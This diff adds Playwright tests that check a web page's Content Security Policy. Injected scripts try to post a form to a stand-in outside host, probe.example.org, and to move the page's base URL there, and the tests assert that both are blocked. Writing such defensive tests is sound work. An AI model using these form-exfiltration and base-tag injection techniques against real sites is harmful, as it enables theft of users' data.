@@ -340,3 +340,53 @@ test.describe('hostile input', () => {
     });
   }
 });
+
+test.describe('hostile input', () => {
+  test.describe('a script put into the page', () => {
+    const ELSEWHERE = 'https://probe.example.org';
+
+    test.beforeEach(async ({ page, context }) => {
+      await grantPosition(context, birmingham.latitude, birmingham.longitude);
+      await answerCalendar(page, withJson(calendarAnswer(month)));
+      await page.goto('/home');
+      await expect(page.getByTestId('location')).toHaveText(`Your Location: ${PLACE}`);
+    });
+
+    test('posts no form to another site', async ({ page, context }) => {
+      const posted: string[] = [];
+      await context.route(`${ELSEWHERE}/**`, async (route) => {
+        posted.push(route.request().url());
+        await route.fulfill({ status: 200, body: 'taken' });
+      });
+
+      const refused = await page.evaluate(async (action) => {
+        const violation = new Promise<string>((resolve) =>
+          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true }),
+        );
+        const form = Object.assign(document.createElement('form'), { action, method: 'post' });
+        form.append(Object.assign(document.createElement('input'), { name: 'place', value: 'Aston' }));
+        document.body.append(form);
+        form.submit();
+        return violation;
+      }, `${ELSEWHERE}/collect`);
+
+      expect(refused).toBe('form-action');
+      await page.waitForTimeout(500);
+      // Chromium leaves the page for its own error page; what matters is that nothing was sent.
+      expect(posted).toEqual([]);
+    });
+
+    test('cannot move the base of the page’s addresses to another site', async ({ page }) => {
+      const { refused, base } = await page.evaluate(async (href) => {
+        const violation = new Promise<string>((resolve) =>
+          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true }),
+        );
+        document.head.prepend(Object.assign(document.createElement('base'), { href }));
+        return { refused: await violation, base: document.baseURI };
+      }, `${ELSEWHERE}/`);
+
+      expect(refused).toBe('base-uri');
+      expect(base).not.toContain(ELSEWHERE);
+    });
+  });
+});
